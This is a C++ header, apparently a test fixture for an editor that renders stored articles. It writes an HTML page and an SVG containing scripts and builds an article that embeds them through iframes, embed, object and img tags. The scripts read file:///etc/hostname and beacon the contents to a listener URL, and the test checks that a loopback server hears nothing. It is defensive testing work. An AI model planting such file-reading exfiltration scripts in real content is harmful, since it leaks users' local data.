#pragma once
#include <filesystem>
#include <fstream>
#include <string>

// Files an answer or a stored article might point the editor page at: a local page and an SVG
// whose scripts, if they ever ran, would say so on the console ("hostile-script-ran"), mark the top window,
// read a local file and send it to `listenerUrl` (a loopback server that must hear nothing).
struct HostileFiles {
    std::filesystem::path page;  // an HTML page with a script
    std::filesystem::path svg;   // an SVG with a script

    HostileFiles(const std::filesystem::path& folder, const std::string& listenerUrl) {
        std::filesystem::create_directories(folder);
        page = folder / "hostile.html";
        svg = folder / "hostile.svg";
        const std::string send =
            "try { top.hostileRan = 1; } catch (e) {}"
            "new Image().src = '" +
            listenerUrl +
            "/ran';"
            "try { fetch('file:///etc/hostname').then(function (r) { return r.text(); })"
            ".then(function (t) { new Image().src = '" +
            listenerUrl +
            "/leak?' + encodeURIComponent(t); }); }"
            " catch (e) {}"
            "try { var x = new XMLHttpRequest(); x.open('GET', 'file:///etc/hostname', false); x.send();"
            " fetch('" +
            listenerUrl + "/xhr?' + encodeURIComponent(x.responseText)); } catch (e) {}";
        std::ofstream(page)
            << "<!doctype html><html><body><p>frame</p><script>console.info('hostile-script-ran');" << send
            << "</script></body></html>";
        std::ofstream(svg) << "<svg xmlns=\"http://www.w3.org/2000/svg\" width=\"10\" height=\"10\">"
                              "<script>console.info('hostile-script-ran');"
                           << send << "</script><rect width=\"10\" height=\"10\"/></svg>";
    }

    // The article: a frame of the page (a path without scheme and file://localhost/), the SVG in a
    // frame, an embed, an object and an img, then whatever `tail` adds.
    [[nodiscard]] std::string article(const std::string& tail) const {
        return "<p>正文</p><iframe src=\"" + page.string() + "\"></iframe><iframe src=\"file://localhost" +
               page.string() + "\"></iframe><iframe src=\"" + svg.string() + "\"></iframe><embed src=\"" +
               svg.string() + "\" /><object data=\"" + svg.string() +
               "\" type=\"image/svg+xml\"></object><p><img src=\"" + svg.string() + "\" /></p>" + tail;
    }
};
